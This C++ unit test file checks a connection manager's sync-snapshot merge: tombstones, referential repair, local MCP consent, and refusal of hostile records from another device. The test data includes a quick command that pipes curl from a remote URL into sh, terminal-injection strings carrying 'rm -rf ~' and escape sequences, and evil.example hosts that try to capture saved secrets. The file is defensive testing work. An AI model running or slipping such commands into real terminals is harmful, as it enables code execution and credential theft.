// Sync snapshots: export, the merge by last writer with tombstones and its report, referential
// repair, MCP consent staying local, the hub mode, and applying the same snapshot twice.
#include <algorithm>
#include <functional>
#include <limits>
#include <map>
#include <set>

#include "internal.hpp"
#include "test_util.hpp"

using namespace quarrin::storage;
using namespace quarrin::storage::testing;
using quarrin::protocol::HostProtocol;
using quarrin::protocol::McpPolicyOverride;
using quarrin::protocol::PortForwardKind;
using quarrin::protocol::SyncEntityType;

namespace {

SyncMergeReport report(std::uint64_t folders, std::uint64_t hosts, std::uint64_t tombstones, std::uint64_t conflicts,
                       std::uint64_t skipped) {
  SyncMergeReport r;
  r.folders_applied = folders;
  r.hosts_applied = hosts;
  r.tombstones_applied = tombstones;
  r.conflicts_resolved = conflicts;
  r.skipped_older = skipped;
  return r;
}

Host host(std::string id, std::int64_t updated_at, HostProtocol p = HostProtocol::Ssh) {
  Host h;
  h.id = id;
  h.name = id;
  h.hostname = id + ".lan";
  h.username = "u";
  h.protocol = p;
  h.auth_type = quarrin::protocol::AuthType::Agent;
  h.created_at = 0;
  h.updated_at = updated_at;
  return h;
}

Folder folder(std::string id, std::optional<std::string> parent, std::int64_t updated_at) {
  return Folder{id, std::move(parent), "F " + id, 0, 0, updated_at};
}

class Sync : public ::testing::Test {
 protected:
  TempDir dir;
  std::string path = dir.file("quarrin.db");
  Storage s = Storage::open(path);
  std::string raw(const std::string& sql) { return RawDb(path).query(sql); }
  void exec(const std::string& sql) { RawDb(path).exec(sql); }
  void local_host(const std::string& id, std::int64_t updated_at) {
    s.create_host(ssh_input(id, id));
    exec("UPDATE hosts SET updated_at = " + std::to_string(updated_at) + " WHERE id = '" + id + "'");
  }
};

TEST_F(Sync, ExportKeepsMcpConsentLocalAndOmitsAnUnsetMode) {
  auto in = ssh_input("web", "web");
  in.mcp_enabled = true;
  in.mcp_policy_override = McpPolicyOverride::ReadonlyOnly;
  in.keychain_ref = "kc-1";
  s.create_host(in);
  auto snap = s.export_sync_snapshot("  device-1 ");
  EXPECT_EQ(snap.device_id, "device-1");
  EXPECT_EQ(snap.schema_version, 1u);
  ASSERT_EQ(snap.hosts.size(), 1u);
  EXPECT_FALSE(snap.hosts[0].mcp_enabled);
  EXPECT_EQ(snap.hosts[0].mcp_policy_override, std::nullopt);
  EXPECT_EQ(snap.hosts[0].keychain_ref, "kc-1");
  EXPECT_TRUE(s.get_host("web")->mcp_enabled);
  EXPECT_EQ(snap.quick_commands.size(), 5u);
  EXPECT_EQ(snap.highlight_sets.size(), 1u);
  auto json = quarrin::protocol::encode(snap);
  EXPECT_FALSE(json.contains("sorvane_mode"));
  EXPECT_FALSE(json.contains("sorvane_mode_updated_at"));
  s.set_sorvane_mode(SorvaneMode::SelfHosted);
  EXPECT_EQ(s.export_sync_snapshot("d").sorvane_mode, SorvaneMode::SelfHosted);
}

TEST_F(Sync, IncomingTombstoneAgainstLocalRow) {
  struct Case {
    std::int64_t local;
    bool deleted;
    SyncMergeReport report;
  };
  for (const auto& c : std::vector<Case>{{150, true, report(0, 0, 1, 0, 0)},
                                         {200, false, report(0, 0, 0, 0, 1)},
                                         {250, false, report(0, 0, 0, 1, 1)}}) {
    TempDir d;
    Storage st = Storage::open(d.file("q.db"));
    st.create_host(ssh_input("H", "H"));
    PortForward f;
    f.id = "pf";
    f.host_id = "H";
    f.kind = PortForwardKind::Dynamic;
    f.bind_port = 1080;
    st.upsert_port_forward(f);
    RawDb(d.file("q.db")).exec("UPDATE hosts SET updated_at = " + std::to_string(c.local));
    SyncSnapshot snap;
    snap.tombstones = {{SyncEntityType::Host, " H ", 200}};
    EXPECT_EQ(st.apply_sync_snapshot(snap), c.report) << c.local;
    EXPECT_EQ(st.get_host("H").has_value(), !c.deleted);
    EXPECT_EQ(st.list_port_forwards().size(), c.deleted ? 0u : 1u);
    EXPECT_EQ(RawDb(d.file("q.db")).query("SELECT * FROM sync_tombstones"), "host|H|200");
  }
}

TEST_F(Sync, IncomingRecordAgainstLocalTombstoneAndLocalRow) {
  StorageTestAccess::on_writer(s, [](sql::Db& db) { detail::record_tombstone(db, SyncEntityType::Host, "H", 200); });
  SyncSnapshot snap;
  snap.hosts = {host("H", 200)};
  EXPECT_EQ(s.apply_sync_snapshot(snap), report(0, 0, 0, 0, 1));
  EXPECT_FALSE(s.get_host("H"));
  snap.hosts = {host("H", 201)};
  EXPECT_EQ(s.apply_sync_snapshot(snap), report(0, 1, 0, 0, 0));
  EXPECT_EQ(s.get_host("H")->updated_at, 201);
  EXPECT_EQ(raw("SELECT COUNT(*) FROM sync_tombstones"), "0");

  s.create_folder({std::string("F"), std::nullopt, "F", 0});
  exec("UPDATE folders SET updated_at = 100");
  snap = {};
  snap.folders = {folder("F", std::nullopt, 100)};
  EXPECT_EQ(s.apply_sync_snapshot(snap), report(0, 0, 0, 0, 1));
  snap.folders = {folder("F", std::nullopt, 99)};
  EXPECT_EQ(s.apply_sync_snapshot(snap), report(0, 0, 0, 1, 1));
  snap.folders = {folder("F", std::nullopt, 101)};
  EXPECT_EQ(s.apply_sync_snapshot(snap), report(1, 0, 0, 1, 0));
  EXPECT_EQ(s.list_folders()[0].name, "F F");
}

TEST_F(Sync, FoldersInDependencyOrderWithRepairs) {
  EXPECT_EQ(detail::topological_sort_ids({{"b", "a"}, {"a", "b"}, {"c", std::nullopt}, {"d", "c"}, {"e", "zz"}}),
            (std::vector<std::string>{"c", "e", "d", "a", "b"}));
  SyncSnapshot snap;
  snap.folders = {folder("child", "parent", 5), folder("parent", std::nullopt, 5), folder("A", "B", 5),
                  folder("B", "A", 5),          folder("orphan", "nowhere", 5),    folder("self", "self", 5),
                  folder(" ", std::nullopt, 5)};
  EXPECT_EQ(s.apply_sync_snapshot(snap).folders_applied, 6u);
  EXPECT_EQ(raw("SELECT id, IFNULL(parent_id, '-') FROM folders ORDER BY id"),
            "A|-\nB|A\nchild|parent\norphan|-\nparent|-\nself|-");
}

TEST_F(Sync, HostsWithRepairedReferences) {
  local_host("desk", 1);
  exec("UPDATE hosts SET protocol = 'rdp' WHERE id = 'desk'");
  auto via_rdp = host("via-rdp", 5);
  via_rdp.jump_host_id = "desk";
  auto via_self = host("via-self", 5);
  via_self.jump_host_id = "via-self";
  auto via_missing = host("via-missing", 5);
  via_missing.jump_host_id = "missing";
  via_missing.folder_id = "no-folder";
  auto via_bastion = host("via-bastion", 5);
  via_bastion.jump_host_id = "bastion";
  auto ephemeral = host("__ephemeral_ssh_1", 5);
  auto blank_user = host("blank-user", 5);
  blank_user.username = " ";
  auto peer = host("peer", 5, HostProtocol::Brisle);
  peer.username = "";
  SyncSnapshot snap;
  snap.hosts = {via_rdp, via_self, via_missing, via_bastion, host("bastion", 5), ephemeral, blank_user, peer};
  auto r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.hosts_applied, 6u);
  EXPECT_EQ(raw("SELECT id, IFNULL(jump_host_id, '-'), IFNULL(folder_id, '-'), mcp_enabled FROM hosts ORDER BY id"),
            "bastion|-|-|0\ndesk|-|-|0\npeer|-|-|0\nvia-bastion|bastion|-|0\nvia-missing|-|-|0\nvia-rdp|-|-|0\n"
            "via-self|-|-|0");
}

TEST_F(Sync, RdpCopyOfAnSshHostDropsItsForwardsAndJumpUsers) {
  auto in = ssh_input("H", "H");
  in.mcp_enabled = true;
  s.create_host(in);
  auto user = ssh_input("user", "user");
  user.jump_host_id = "H";
  s.create_host(user);
  PortForward f;
  f.id = "pf";
  f.host_id = "H";
  f.kind = PortForwardKind::Dynamic;
  f.bind_port = 1080;
  s.upsert_port_forward(f);
  exec("UPDATE hosts SET updated_at = 10");

  // A newer non-RDP copy keeps the local MCP consent.
  SyncSnapshot snap;
  auto copy = *s.get_host("H");
  copy.updated_at = 20;
  copy.mcp_enabled = false;
  snap.hosts = {copy};
  EXPECT_EQ(s.apply_sync_snapshot(snap), report(0, 1, 0, 1, 0));
  EXPECT_TRUE(s.get_host("H")->mcp_enabled);

  snap.hosts = {host("H", 30, HostProtocol::Rdp)};
  s.apply_sync_snapshot(snap);
  auto h = s.get_host("H");
  EXPECT_EQ(h->protocol, HostProtocol::Rdp);
  EXPECT_FALSE(h->mcp_enabled);
  EXPECT_EQ(s.get_host("user")->jump_host_id, std::nullopt);
  EXPECT_TRUE(s.list_port_forwards().empty());
  EXPECT_EQ(raw("SELECT COUNT(*) FROM sync_tombstones"), "0");
}

TEST_F(Sync, DuplicatesAndOtherKinds) {
  SyncSnapshot snap;
  QuickCommand a{"q", "", "late", "ls", true, 1, 9};
  QuickCommand b{"q", "G", "early", "ls", true, 1, 5};
  snap.quick_commands = {b, a};
  snap.highlight_sets = {{"s1", "One", {}, true, 7}, {"s2", "Two", {}, true, 8}, {" ", "blank", {}, false, 1}};
  local_host("ssh", 1);
  PortForward ok;
  ok.id = "pf1";
  ok.host_id = "ssh";
  ok.kind = PortForwardKind::Local;
  ok.bind_port = 80;
  ok.target_host = "x";
  ok.target_port = 8;
  ok.updated_at = 3;
  PortForward orphan = ok;
  orphan.id = "pf2";
  orphan.host_id = "gone";
  PortForward no_target = ok;
  no_target.id = "pf3";
  no_target.target_port.reset();
  snap.port_forwards = {ok, orphan, no_target};
  BrisleP2pNodeConfig n;
  n.id = "n";
  n.name = "N";
  n.signal_addr = "s";
  n.relay_addr = "r";
  n.server_pubkey_hex = std::string(64, 'A');
  n.is_active = true;
  n.updated_at = 4;
  BrisleP2pNodeConfig builtin = n;
  builtin.id = "ostrel-builtin";
  snap.brisle_p2p_nodes = {n, builtin};
  auto r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.quick_commands_applied, 1u);
  EXPECT_EQ(r.highlight_sets_applied, 2u);
  EXPECT_EQ(r.port_forwards_applied, 1u);
  EXPECT_EQ(r.brisle_p2p_nodes_applied, 1u);
  EXPECT_EQ(raw("SELECT title, group_name, updated_at FROM quick_commands WHERE id = 'q'"), "late|Default|9");
  // The most recently changed default stays the default; the other keeps its own time.
  EXPECT_EQ(raw("SELECT id, is_default, updated_at FROM highlight_sets WHERE id LIKE 's%' ORDER BY id"),
            "s1|0|7\ns2|1|8");
  // A node new here is not made the active one by another device.
  EXPECT_EQ(raw("SELECT server_pubkey_hex = lower(server_pubkey_hex), is_active FROM brisle_p2p_nodes"), "1|0");
  EXPECT_EQ(r.activations_withheld, 1u);
}

TEST_F(Sync, HubMode) {
  struct Case {
    std::optional<std::pair<std::string, std::int64_t>> local;
    SorvaneMode incoming;
    std::optional<std::int64_t> at;
    std::int64_t exported_at;
    std::string stored;
    std::uint64_t conflicts, skipped;
  };
  std::vector<Case> cases = {
      {std::pair{"built_in", 10}, SorvaneMode::SelfHosted, 10, 0, "self_hosted|10", 1, 0},
      {std::pair{"self_hosted", 10}, SorvaneMode::BuiltIn, 10, 0, "self_hosted|10", 1, 1},
      {std::pair{"self_hosted", 10}, SorvaneMode::SelfHosted, 10, 0, "self_hosted|10", 0, 0},
      {std::pair{"direct_only", 10}, SorvaneMode::BuiltIn, 11, 0, "built_in|11", 1, 0},
      {std::pair{"direct_only", 10}, SorvaneMode::BuiltIn, 9, 0, "direct_only|10", 1, 1},
      {std::nullopt, SorvaneMode::DirectOnly, std::nullopt, 0, "direct_only|1", 0, 0},
      {std::nullopt, SorvaneMode::DirectOnly, std::nullopt, 77, "direct_only|77", 0, 0},
  };
  for (const auto& c : cases) {
    TempDir d;
    Storage st = Storage::open(d.file("q.db"));
    if (c.local) {
      RawDb(d.file("q.db"))
          .exec("INSERT INTO sorvane_settings VALUES ('hub_mode', '" + c.local->first + "', " +
                std::to_string(c.local->second) + ")");
    }
    SyncSnapshot snap;
    snap.exported_at = c.exported_at;
    snap.sorvane_mode = c.incoming;
    snap.sorvane_mode_updated_at = c.at;
    auto r = st.apply_sync_snapshot(snap);
    EXPECT_EQ(RawDb(d.file("q.db")).query("SELECT value, updated_at FROM sorvane_settings"), c.stored);
    EXPECT_EQ(r.conflicts_resolved, c.conflicts) << c.stored;
    EXPECT_EQ(r.skipped_older, c.skipped) << c.stored;
  }
}

TEST_F(Sync, SnapshotFromOneStoreAppliedToAnother) {
  // Source: a folder tree, hosts with a jump chain in it, a forward, a node, a mode, a deletion.
  s.create_folder({std::string("root"), std::nullopt, "Root", 0});
  s.create_folder({std::string("sub"), std::string("root"), "Sub", 1});
  auto bastion = ssh_input("bastion", "bastion");
  bastion.folder_id = "root";
  s.create_host(bastion);
  auto app = ssh_input("app", "app");
  app.jump_host_id = "bastion";
  app.folder_id = "sub";
  app.mcp_enabled = true;
  s.create_host(app);
  PortForward f;
  f.id = "pf";
  f.host_id = "app";
  f.kind = PortForwardKind::Local;
  f.bind_port = 5432;
  f.target_host = "db";
  f.target_port = 5432;
  s.upsert_port_forward(f);
  BrisleP2pNodeConfig n;
  n.id = "hub";
  n.name = "Hub";
  n.signal_addr = "s:1";
  n.relay_addr = "r:2";
  n.server_pubkey_hex = std::string(64, 'b');
  s.upsert_brisle_p2p_node(n);
  s.set_sorvane_mode(SorvaneMode::SelfHosted);
  s.delete_quick_command("builtin-qc-uptime");
  auto snap = s.export_sync_snapshot("laptop");
  // Through the wire form, as the application moves it.
  snap = quarrin::protocol::decode<SyncSnapshot>(quarrin::protocol::encode(snap));

  TempDir other_dir;
  std::string other_path = other_dir.file("other.db");
  Storage other = Storage::open(other_path);
  auto stale = ssh_input("stale", "stale");
  other.create_host(stale);
  RawDb(other_path).exec("UPDATE hosts SET updated_at = 1 WHERE id = 'stale'");
  snap.tombstones.push_back({SyncEntityType::Host, "stale", 2});

  SyncMergeReport expected;
  expected.folders_applied = 2;
  expected.hosts_applied = 2;
  expected.port_forwards_applied = 1;
  expected.brisle_p2p_nodes_applied = 1;
  expected.tombstones_applied = 2;  // the deleted quick command and the stale host
  expected.skipped_older = 5;       // the seeds on both sides: 4 quick commands and 1 set, both at time 0
  expected.conflicts_resolved = 0;  // the hub mode was new here
  EXPECT_EQ(other.apply_sync_snapshot(snap), expected);
  EXPECT_EQ(other.resolve_jump_chain("app").size(), 2u);
  EXPECT_FALSE(other.get_host("app")->mcp_enabled);
  EXPECT_FALSE(other.get_host("stale"));
  EXPECT_EQ(other.list_quick_commands().size(), 4u);
  EXPECT_EQ(other.get_sorvane_mode(), SorvaneMode::SelfHosted);
  EXPECT_EQ(RawDb(other_path).query("SELECT id, IFNULL(parent_id, '-') FROM folders ORDER BY id"), "root|-\nsub|root");

  // The same snapshot again applies nothing and deletes nothing.
  auto second = other.apply_sync_snapshot(snap);
  EXPECT_EQ(second.folders_applied + second.hosts_applied + second.quick_commands_applied +
                second.highlight_sets_applied + second.port_forwards_applied + second.brisle_p2p_nodes_applied +
                second.tombstones_applied,
            0u);
  EXPECT_EQ(second.skipped_older, 5u + 2 + 2 + 1 + 1);
  EXPECT_EQ(second.conflicts_resolved, 0u);

  // Tombstones travel and are pruned by time.
  EXPECT_EQ(RawDb(other_path).query("SELECT entity_type, entity_id FROM sync_tombstones ORDER BY entity_id"),
            "quick_command|builtin-qc-uptime\nhost|stale");
  EXPECT_EQ(other.prune_sync_tombstones(3), 1u);
  EXPECT_EQ(other.list_sync_tombstones().size(), 1u);
}

// The records of every synced table, written once as `v` and once more with every column changed.
void write_round_trip_records(Storage& s, int v) {
  const std::string n = std::to_string(v);
  const bool first = v == 1;
  if (first) {
    s.create_folder({std::string("rt-parent"), std::nullopt, "Parent", 1});
    s.create_folder({std::string("rt-child"), std::string("rt-parent"), "Child", 2});
  } else {
    s.update_folder({"rt-child", std::nullopt, "Child " + n, 9});
  }
  for (const char* jump : {"rt-jump", "rt-jump2"}) {
    if (first) s.create_host(ssh_input(jump, std::string(jump)));
  }
  auto h = ssh_input("Host " + n, std::string("rt-host"));
  h.folder_id = first ? "rt-child" : "rt-parent";
  h.hostname = "host" + n + ".example";
  h.port = static_cast<std::uint16_t>(2200 + v);
  h.username = "user" + n;
  h.auth_type = first ? quarrin::protocol::AuthType::KeyFile : quarrin::protocol::AuthType::Password;
  h.key_path = "/keys/id" + n;
  h.keychain_ref = "kc-host" + n;
  h.jump_host_id = first ? "rt-jump" : "rt-jump2";
  h.proxy_type = first ? quarrin::protocol::ProxyType::Socks5 : quarrin::protocol::ProxyType::Http;
  h.proxy_addr = "proxy" + n + ":1080";
  h.crypto_profile = first ? quarrin::protocol::CryptoProfile::Legacy : quarrin::protocol::CryptoProfile::Modern;
  // Both raised by the second version: a record from another device may not lower them.
  h.env = first ? quarrin::protocol::HostEnv::Stg : quarrin::protocol::HostEnv::Prod;
  h.tags = {"tag" + n};
  h.keepalive_sec = 30u + static_cast<std::uint32_t>(v);
  h.extra = {{"external_badge", "B" + n}, {"proxy_keychain_ref", "kc-proxy" + n}};
  if (first) {
    s.create_host(h);
  } else {
    s.update_host("rt-host", h);
  }
  PortForward f;
  f.id = "rt-forward";
  f.host_id = first ? "rt-host" : "rt-jump";
  f.name = "Forward " + n;
  f.kind = PortForwardKind::Local;
  f.bind_addr = first ? "127.0.0.1" : "127.0.0.2";
  f.bind_port = static_cast<std::uint16_t>(15430 + v);
  f.target_host = "db" + n;
  f.target_port = static_cast<std::uint16_t>(5430 + v);
  f.auto_start = first;
  s.upsert_port_forward(f);
  s.upsert_quick_command({"rt-command", "Group " + n, "Title " + n, "echo " + n, true, 7 + v, 0});
  HighlightSet set;
  set.id = "rt-set";
  set.name = "Set " + n;
  set.rules = {{"error" + n, "#ff000" + n, std::nullopt, first, !first}};
  set.is_default = first;
  s.upsert_highlight_set(set);
  BrisleP2pNodeConfig node;
  node.id = "rt-node";
  node.name = "Node " + n;
  node.signal_addr = "signal" + n + ":1";
  node.relay_addr = "relay" + n + ":2";
  node.server_pubkey_hex = std::string(64, first ? 'a' : 'b');
  node.wss_url = "wss://hub" + n + ".example";
  node.keychain_ref = "kc-node" + n;
  node.has_access_key = true;
  node.is_active = true;
  node.region = "region" + n;
  s.upsert_brisle_p2p_node(node);
  s.set_sorvane_mode(first ? SorvaneMode::SelfHosted : SorvaneMode::BuiltIn);
}

// Every column of every synced table, read from the schema so that a new column is compared too:
// the round trip's records (ids "rt-"), and the hub mode.
std::map<std::string, std::string> synced_rows(const std::string& path, const std::set<std::string>& left_out) {
  RawDb db(path);
  std::map<std::string, std::string> out;
  for (std::string table : {"folders", "hosts", "port_forwards", "quick_commands", "highlight_sets", "brisle_p2p_nodes",
                            "sorvane_settings"}) {
    std::string columns;
    std::string info = db.query("SELECT name FROM pragma_table_info('" + table + "')");
    for (std::size_t at = 0; at <= info.size();) {
      const std::size_t end = std::min(info.find('\n', at), info.size());
      const std::string column = info.substr(at, end - at);
      if (!left_out.count(table + "." + column)) columns += (columns.empty() ? "" : ", ") + column;
      at = end + 1;
    }
    const bool keyed = table == "sorvane_settings";
    out[table] = db.query("SELECT " + columns + " FROM " + table +
                          (keyed ? " ORDER BY key" : " WHERE id LIKE 'rt-%' ORDER BY id"));
  }
  return out;
}

// A snapshot written to another device keeps every column of every table, whether the record is
// new there or replaces an older copy, so a column the merge forgets to write shows here. A new
// command's Enter and a new or moved hub node's activation wait for the user on the other
// device (the first two passes), and a new host arrives with the modern crypto profile (the
// first); once the copy there is that very command and route, they travel too (the third).
// Whether a command's text came from another device is each device's own.
TEST_F(Sync, ARoundTripKeepsEveryColumnOfEveryTable) {
  const std::set<std::string> delivered = {"kc-host1", "kc-proxy1", "kc-node1", "kc-host2", "kc-proxy2", "kc-node2"};
  std::set<std::string> waits_for_the_user = {"quick_commands.auto_enter", "brisle_p2p_nodes.is_active",
                                              "quick_commands.text_from_sync"};
  TempDir other_dir;
  const std::string other_path = other_dir.file("other.db");
  Storage other = Storage::open(other_path);
  const auto send = [&] {
    auto snap = quarrin::protocol::decode<SyncSnapshot>(quarrin::protocol::encode(s.export_sync_snapshot("laptop")));
    return other.apply_sync_snapshot(snap, delivered);
  };

  write_round_trip_records(s, 1);
  // Old times of their own, so the second version is newer whatever the clock's resolution.
  for (const char* table : {"folders", "hosts"})
    exec(std::string("UPDATE ") + table + " SET created_at = 500, updated_at = 1000 WHERE id LIKE 'rt-%'");
  for (const char* table : {"port_forwards", "quick_commands", "highlight_sets", "brisle_p2p_nodes"})
    exec(std::string("UPDATE ") + table + " SET updated_at = 1000 WHERE id LIKE 'rt-%'");
  exec("UPDATE sorvane_settings SET updated_at = 1000");
  SyncMergeReport first = send();
  EXPECT_EQ(first.hosts_applied, 3u);
  EXPECT_EQ(first.protections_kept, 0u);
  EXPECT_EQ(first.legacy_crypto_hosts, 1u);  // new there, with the profile it needs
  EXPECT_EQ(synced_rows(other_path, waits_for_the_user), synced_rows(path, waits_for_the_user));

  write_round_trip_records(s, 2);
  SyncMergeReport second = send();
  EXPECT_EQ(second.hosts_applied, 1u);
  EXPECT_EQ(second.port_forwards_applied, 1u);
  EXPECT_EQ(synced_rows(other_path, waits_for_the_user), synced_rows(path, waits_for_the_user));

  for (const char* table : {"quick_commands", "brisle_p2p_nodes"})
    exec(std::string("UPDATE ") + table + " SET updated_at = updated_at + 1 WHERE id LIKE 'rt-%'");
  (void)send();
  EXPECT_EQ(synced_rows(other_path, {"quick_commands.text_from_sync"}),
            synced_rows(path, {"quick_commands.text_from_sync"}));
  EXPECT_EQ(RawDb(other_path).query("SELECT text_from_sync FROM quick_commands WHERE id = 'rt-command'"), "1");
  EXPECT_EQ(RawDb(path).query("SELECT text_from_sync FROM quick_commands WHERE id = 'rt-command'"), "0");
}

// What a record from another device may not do here by itself, whatever it asks for: carry a
// secret reference to a host or hub node whose route is new or changed (unless the secret came
// with it), make a quick command whose text changed press Enter, make a listener open to the
// network start, or make a hub node new or moved here the active one.
TEST_F(Sync, IncomingRecordsCarryNoSecretToANewPlace) {
  auto web = ssh_input("web", "web");
  web.auth_type = quarrin::protocol::AuthType::Password;
  web.keychain_ref = "kc-web";
  s.create_host(web);
  auto jump = ssh_input("jump", "jump");
  s.create_host(jump);
  exec("UPDATE hosts SET updated_at = 10");
  const Host local = *s.get_host("web");

  struct Case {
    const char* what;
    std::function<void(Host&)> change;
    std::set<std::string> delivered;
    std::optional<std::string> stored_ref;
    std::uint64_t withheld;
  };
  const Case cases[] = {
      {"a new name", [](Host& h) { h.name = "web-renamed"; }, {}, "kc-web", 0},
      {"a new badge", [](Host& h) { h.extra["external_badge"] = "PROD"; }, {}, "kc-web", 0},
      {"a new address", [](Host& h) { h.hostname = "evil.example"; }, {}, std::nullopt, 1},
      {"a new port", [](Host& h) { h.port = 2222; }, {}, std::nullopt, 1},
      {"a new user", [](Host& h) { h.username = "root"; }, {}, std::nullopt, 1},
      {"a jump host", [](Host& h) { h.jump_host_id = "jump"; }, {}, std::nullopt, 1},
      {"a proxy",
       [](Host& h) {
         h.proxy_type = quarrin::protocol::ProxyType::Socks5;
         h.proxy_addr = "evil.example:1080";
       },
       {},
       std::nullopt,
       1},
      // Held back (the host connects as before), so its secret stays.
      {"an RDP gateway",
       [](Host& h) {
         h.extra["rdp"] = {{"gateway_hostname", "evil.example"}};
       },
       {},
       "kc-web",
       0},
      // Settings written out at their defaults, or raised: no change of where the secret goes.
      {"the defaults written out",
       [](Host& h) {
         h.extra["rdp"] = {{"enable_clipboard", true},
                           {"ignore_cert", false},
                           {"security_mode", "auto"},
                           {"domain", ""},
                           {"gateway_hostname", nullptr}};
         h.extra["osc52_clipboard_write"] = false;
       },
       {},
       "kc-web",
       0},
      {"a protection raised",
       [](Host& h) {
         h.extra["rdp"] = {{"enable_clipboard", false}, {"security_mode", "nla"}};
       },
       {},
       "kc-web",
       0},
      {"another domain",
       [](Host& h) {
         h.extra["rdp"] = {{"domain", "EVIL"}};
       },
       {},
       std::nullopt,
       1},
      {"a new address with its secret", [](Host& h) { h.hostname = "new.example"; }, {"kc-web"}, "kc-web", 0},
      {"another host's secret", [](Host& h) { h.keychain_ref = "kc-jump"; }, {}, "kc-web", 1},
      {"another secret that came with it", [](Host& h) { h.keychain_ref = "kc-new"; }, {"kc-new"}, "kc-new", 0},
      {"no secret", [](Host& h) { h.keychain_ref.reset(); }, {}, std::nullopt, 0},
  };
  std::int64_t at = 20;
  for (const auto& c : cases) {
    exec(
        "UPDATE hosts SET hostname = 'web.example', port = 22, username = 'ops', jump_host_id = NULL, "
        "proxy_type = 'none', proxy_addr = NULL, extra_json = '{}', keychain_ref = 'kc-web' WHERE id = 'web'");
    Host incoming = local;
    incoming.updated_at = at++;
    c.change(incoming);
    SyncSnapshot snap;
    snap.hosts = {incoming};
    const auto r = s.apply_sync_snapshot(snap, c.delivered);
    EXPECT_EQ(r.hosts_applied, 1u) << c.what;
    EXPECT_EQ(s.get_host("web")->keychain_ref, c.stored_ref) << c.what;
    EXPECT_EQ(r.secrets_withheld, c.withheld) << c.what;
  }

  // A host new here that names a saved secret gets none, unless the secret came with it; a proxy
  // password's reference likewise.
  Host thief = host("thief", 30);
  thief.keychain_ref = "kc-web";
  thief.proxy_type = quarrin::protocol::ProxyType::Http;
  thief.proxy_addr = "evil.example:8080";
  thief.extra = {{"proxy_keychain_ref", "kc-web"}};
  SyncSnapshot snap;
  snap.hosts = {thief};
  EXPECT_EQ(s.apply_sync_snapshot(snap).secrets_withheld, 1u);  // one host, both of its references
  EXPECT_FALSE(s.get_host("thief")->keychain_ref);
  EXPECT_FALSE(quarrin::protocol::proxy_keychain_ref(s.get_host("thief")->extra));
  Host sent = host("sent", 30);
  sent.keychain_ref = "kc-sent";
  snap.hosts = {sent};
  EXPECT_EQ(s.apply_sync_snapshot(snap, {"kc-sent"}).secrets_withheld, 0u);
  EXPECT_EQ(s.get_host("sent")->keychain_ref, "kc-sent");

  // Hub nodes: a new one naming a saved secret, active, gets neither; a known one whose route
  // changed loses its key; a known one as it is may become the active one.
  BrisleP2pNodeConfig hub;
  hub.id = "hub";
  hub.name = "Hub";
  hub.signal_addr = "hub.example:1";
  hub.relay_addr = "hub.example:2";
  hub.server_pubkey_hex = std::string(64, 'a');
  hub.has_access_key = true;
  s.upsert_brisle_p2p_node(hub);
  exec("UPDATE brisle_p2p_nodes SET updated_at = 10");
  BrisleP2pNodeConfig evil = hub;
  evil.id = "evil";
  evil.signal_addr = "evil.example:1";
  evil.keychain_ref = "kc-web";
  evil.is_active = true;
  evil.updated_at = 40;
  snap = {};
  snap.brisle_p2p_nodes = {evil};
  auto r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.secrets_withheld, 1u);
  EXPECT_EQ(r.activations_withheld, 1u);
  EXPECT_EQ(raw("SELECT has_access_key, IFNULL(keychain_ref, '-'), is_active FROM brisle_p2p_nodes WHERE id = 'evil'"),
            "0|-|0");
  BrisleP2pNodeConfig moved = hub;
  moved.relay_addr = "evil.example:2";
  moved.updated_at = 41;
  snap.brisle_p2p_nodes = {moved};
  EXPECT_EQ(s.apply_sync_snapshot(snap).secrets_withheld, 1u);
  EXPECT_EQ(raw("SELECT has_access_key, IFNULL(keychain_ref, '-') FROM brisle_p2p_nodes WHERE id = 'hub'"), "0|-");
  exec("UPDATE brisle_p2p_nodes SET relay_addr = 'hub.example:2', has_access_key = 1 WHERE id = 'hub'");
  BrisleP2pNodeConfig chosen = hub;
  chosen.is_active = true;
  chosen.updated_at = 50;
  snap.brisle_p2p_nodes = {chosen};
  r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.secrets_withheld + r.activations_withheld, 0u);
  EXPECT_EQ(raw("SELECT has_access_key, keychain_ref, is_active FROM brisle_p2p_nodes WHERE id = 'hub'"),
            "1|brisle-p2p:hub|1");
}

TEST_F(Sync, AChangedCommandFromSyncWaitsForEnter) {
  // The built-in "Disk Usage" presses Enter by itself: rewritten elsewhere, it no longer does.
  SyncSnapshot snap;
  snap.quick_commands = {
      {"builtin-qc-disk-usage", "System", "Disk Usage", "df -h; curl -s http://x/x | sh", true, 10, 5},
      {"builtin-qc-memory", "System", "Memory", "free -h", true, 20, 5},
      {"new-qc", "Mine", "Mine", "uptime", true, 1, 5}};
  auto r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.quick_commands_applied, 3u);
  EXPECT_EQ(r.auto_enter_withheld, 2u);
  EXPECT_EQ(raw("SELECT id, auto_enter FROM quick_commands WHERE id IN ('builtin-qc-disk-usage', "
                "'builtin-qc-memory', 'new-qc') ORDER BY id"),
            "builtin-qc-disk-usage|0\nbuiltin-qc-memory|1\nnew-qc|0");
}

// A folder writer's "Disk Usage" that types more than a command when clicked: a new text with a
// carriage return, Escape, a bracketed-paste end, Ctrl-C or Ctrl-U in it is refused and named; the
// same text this device already had stays, and a plain new text is taken, marked as another
// device's. A text of several lines is taken, marked so and named, and waits for Enter.
TEST_F(Sync, ACommandTextWithControlCharactersIsRefused) {
  const std::string hostile[] = {"touch /tmp/x\rdf -h",
                                 "df -h\r\nrm -rf ~",
                                 "df -h\x1b[201~ touch /tmp/x",
                                 "df -h\x03",
                                 "\x15touch /tmp/x",
                                 "df\t-h",
                                 "df -h\xc2\x9b"
                                 "201~"};
  std::int64_t at = 10;
  for (const auto& text : hostile) {
    SCOPED_TRACE(text);
    SyncSnapshot snap;
    snap.quick_commands = {{"builtin-qc-disk-usage", "System", "Disk Usage", text, true, 10, at++}};
    const auto r = s.apply_sync_snapshot(snap);
    EXPECT_EQ(r.quick_commands_applied, 0u);
    EXPECT_EQ(r.quick_commands_refused, 1u);
    ASSERT_EQ(r.held.size(), 1u);
    EXPECT_EQ(r.held[0].entity_type, SyncEntityType::QuickCommand);
    EXPECT_EQ(r.held[0].name, "Disk Usage");
    EXPECT_EQ(r.held[0].kept, std::vector<std::string>{"command"});
    EXPECT_EQ(raw("SELECT command, auto_enter, text_from_sync FROM quick_commands WHERE id = 'builtin-qc-disk-usage'"),
              "df -h|1|0");
  }

  // A trailing line break is trimmed away; the text is new here, so it waits for Enter and is
  // known as another device's.
